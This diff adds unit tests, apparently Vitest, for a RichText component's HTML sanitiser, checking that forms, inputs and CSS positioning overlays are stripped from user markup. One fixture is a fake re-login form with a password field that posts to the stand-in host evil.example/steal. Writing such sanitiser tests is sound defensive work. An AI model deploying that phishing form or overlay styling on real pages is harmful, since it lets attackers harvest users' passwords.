@@ -34,4 +34,32 @@ describe('RichText', () => {
     await wrapper.setProps({ html: '<i onclick="x()">二</i>' })
     expect(wrapper.element.innerHTML).toBe('<i>二</i>')
   })
+
+  /** The sanitised markup, once the sanitiser has loaded. */
+  async function rendered(html: string): Promise<Element> {
+    const wrapper = mount(RichText, { props: { html } })
+    await vi.waitFor(() => expect(wrapper.element.innerHTML).not.toBe(''), { timeout: 5000 })
+    return wrapper.element
+  }
+
+  it('drops forms and their controls, which could pose as the app’s own sign-in', async () => {
+    const html =
+      '<form action="https://evil.example/steal"><p>请重新登录</p><input name="password" type="password">' +
+      '<button>登录</button><textarea></textarea><select><option>1</option></select></form>'
+    const el = await rendered(html)
+    expect(el.querySelector('form, input, button, textarea, select, option')).toBeNull()
+    expect(el.textContent).toContain('请重新登录')
+  })
+
+  it.each([
+    'position:fixed;inset:0;z-index:9999;color:red',
+    'POSITION: FIXED; color: red',
+    'color:red; position: sticky; top: 0',
+    'position:absolute !important;color:red',
+  ])('takes the positioning out of style="%s" and keeps the rest', async (style) => {
+    const el = await rendered(`<div style="${style}">x</div>`)
+    const div = el.querySelector('div div, div > div') as HTMLElement
+    expect(div.style.position).toBe('')
+    expect(div.style.color).toBe('red')
+  })
 })
